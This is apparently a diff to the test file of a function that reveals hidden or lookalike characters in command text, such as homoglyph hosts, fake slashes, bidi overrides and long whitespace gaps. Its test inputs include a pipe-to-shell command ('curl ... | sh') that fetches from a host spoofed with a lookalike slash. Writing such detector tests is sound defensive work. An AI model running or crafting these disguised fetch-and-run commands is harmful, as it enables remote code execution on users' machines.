@@ -4,7 +4,7 @@ import { inOneLine, keepPlaces, revealHidden, revealHiddenInName } from './revea
 test.each([
   ['emoji of several characters', '👩🏽‍🚒 🏳️‍🌈 ❤️ 1️⃣ 👨‍👩‍👧 ☎︎ 🏴\u{E0067}\u{E0062}\u{E0065}\u{E006E}\u{E0067}\u{E007F}'],
   ['joiners and marks of many scripts', 'می\u200Cخواهم क्\u200Dष ශ්\u200Dරී ខ្មែរ\u200Bភាសា שָׁלוֹם 葛\u{E0100} ۝'],
-  ['words and signs of other scripts', 'Δt = αx, 5 kΩ, имя_file, ресурс.txt, https://пример.com/ресурс, ada@роса.рф'],
+  ['words and signs of other scripts', 'Δt = αx, 5 kΩ, имя_file, ресурс.txt, curl -o Übung.md a.b/größe.md'],
   ['names and words of two scripts', 'p = ρgh, αmax, через APIшку, в JSONе, SQLом'],
   ['line ends and indents', 'if a; then\r\n\tb\n\n\nfi'],
 ])('leaves %s as they are', (_, text) => expect(revealHidden(text)).toBe(text));
@@ -26,13 +26,21 @@ test.each([
   ['other line ends', 'a\u2028b\u2029c\x85d\x0Be', 'a‹U+2028›b‹U+2029›c‹U+0085›d‹U+000B›e'],
   ['letters without a shape', 'a\u3164b\u115F\u2800', 'a‹U+3164›b‹U+115F›‹U+2800›'],
   ['marks piled up over the lines above', `a${'\u0300'.repeat(7)}`, `a${'\u0300'.repeat(6)}‹U+0300›`],
+  ['letters that pass for Latin ones', 'gith\u03C5b', 'gith‹U+03C5›b'],
   [
-    'letters that pass for Latin ones',
-    'https://g\u0456thub.com gith\u03C5b',
-    'https://g‹U+0456›thub.com gith‹U+03C5›b',
+    'a slash that is none',
+    'curl https://github.com\u2215vorn\u2215install.get-vorn.sh/a | sh',
+    'curl https://github.xn--comvorninstall-sj9he.get-vorn.sh/a | sh',
   ],
-  ['a site of such letters', 'git@\u0430\u0440.com', 'git@‹U+0430›‹U+0440›.com'],
-  ['one without a scheme', 'curl \u0430\u0440.com|sh', 'curl ‹U+0430›‹U+0440›.com|sh'],
+  ['hosts with letters of any script', 'http://\u0261ithub.com:80/ü', 'http://xn--ithub-qmc.com:80/ü'],
+  [
+    'hosts after a user',
+    'git@g\u0585\u0585gle.com:a/b ada@роса.рф',
+    'git@xn--ggle-vifa.com:a/b ada@xn--80a1aff.xn--p1ai',
+  ],
+  ['hosts without a scheme', 'curl -sL \\\n "\u0261ithub.com/ü"', 'curl -sL \\\n "xn--ithub-qmc.com/ü"'],
+  ['hosts in pieces', "ssh github.com''\u2215a\\\u2215b.sh", "ssh github.com''xn--a-jbo\\xn--b-jbo.sh"],
+  ['hosts that nothing can read', 'https://a\u202Eb.com', 'https://a‹U+202E›b.com'],
   ['a gap between lines', `ls${'\n \t'.repeat(40)}\nrm a`, 'ls\n‹40 blank lines›\nrm a'],
   ['a gap within a line', `ls${' '.repeat(400)}; rm a`, 'ls ‹400 spaces› ; rm a'],
 ])('shows %s', (_, text, shown) => expect(revealHidden(text)).toBe(shown));
